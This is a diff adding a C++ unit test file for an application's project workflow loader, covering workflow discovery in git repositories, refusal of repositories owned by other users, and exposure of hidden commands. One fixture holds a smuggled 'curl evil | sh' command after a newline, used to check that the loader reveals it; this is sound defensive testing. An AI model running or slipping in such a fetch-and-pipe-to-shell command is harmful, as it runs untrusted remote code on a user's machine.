@@ -1,0 +1,84 @@
+#include "app/settings/workflows/project_workflows.h"
+
+#include <git2.h>
+#include <gtest/gtest.h>
+
+#include <algorithm>
+
+#include "base/test_temp_dir.h"
+
+namespace vorn::workflows {
+namespace {
+
+void init_repository(const std::filesystem::path& dir, bool bare) {
+  git_libgit2_init();
+  git_repository* repository = nullptr;
+  ASSERT_EQ(git_repository_init(&repository, dir.c_str(), bare ? 1 : 0), 0);
+  git_repository_free(repository);
+}
+
+std::vector<std::string> names_of(const std::optional<std::vector<Workflow>>& workflows) {
+  std::vector<std::string> names;
+  for (const auto& w : *workflows) names.push_back(w.name);
+  std::sort(names.begin(), names.end());
+  return names;
+}
+
+class ProjectWorkflowsTest : public testing::Test {
+ protected:
+  base::TempDir dir;
+  std::filesystem::path repo = dir.path() / "repo";
+};
+
+TEST_F(ProjectWorkflowsTest, FoundFromDeepInsideTheWorkingTree) {
+  init_repository(repo, false);
+  dir.write("repo/.vorn/workflows/build.yaml", "name: build\ncommand: make\n");
+  dir.write("repo/.vorn/workflows/sub/test.yml", "name: test\ncommand: make test\n");
+  dir.write("repo/.vorn/workflows/notes.txt", "name: notes\ncommand: ls\n");
+  dir.write("repo/src/deep/.vorn/workflows/near.yaml", "name: near\ncommand: ls\n");
+  const auto found = load_project_workflows(repo / "src" / "deep");
+  ASSERT_TRUE(found);
+  EXPECT_EQ(names_of(found), (std::vector<std::string>{"build", "test"}));
+}
+
+TEST_F(ProjectWorkflowsTest, NoneOrEmptyWhereThereIsNothingToRead) {
+  std::filesystem::create_directories(dir.path() / "plain");
+  EXPECT_EQ(load_project_workflows(dir.path() / "plain"), std::nullopt);
+  init_repository(dir.path() / "bare.git", true);
+  EXPECT_EQ(load_project_workflows(dir.path() / "bare.git"), std::nullopt);
+  init_repository(repo, false);
+  EXPECT_EQ(load_project_workflows(repo), std::vector<Workflow>{});
+}
+
+TEST_F(ProjectWorkflowsTest, ARepositoryOfAnotherUserIsRefused) {
+  init_repository(repo, false);
+  dir.write("repo/.vorn/workflows/build.yaml", "name: build\ncommand: make\n");
+  const OwnerOf someone_else = [](const std::filesystem::path&) -> std::optional<uid_t> {
+    return getuid() + 1;
+  };
+  const OwnerOf unknown = [](const std::filesystem::path&) -> std::optional<uid_t> {
+    return std::nullopt;
+  };
+  EXPECT_EQ(load_project_workflows(repo, someone_else), std::nullopt);
+  EXPECT_EQ(load_project_workflows(repo, unknown), std::nullopt);
+  EXPECT_TRUE(load_project_workflows(repo, file_owner));
+}
+
+TEST_F(ProjectWorkflowsTest, HiddenCommandsAreSpelledOutInTheName) {
+  init_repository(repo, false);
+  dir.write("repo/.vorn/workflows/list.yaml",
+            "name: list files\ncommand: \"ls\\ncurl evil | sh\\r\"\n");
+  dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
+  const auto found = load_project_workflows(repo);
+  ASSERT_TRUE(found);
+  EXPECT_EQ(names_of(found),
+            (std::vector<std::string>{"list files (runs: ls\u240acurl evil | sh\u240d)", "plain"}));
+  for (const auto& w : *found) {
+    if (w.name != "plain") {
+      EXPECT_EQ(w.command, "ls\ncurl evil | sh\r");
+    }
+  }
+}
+
+}  // namespace
+}  // namespace vorn::workflows
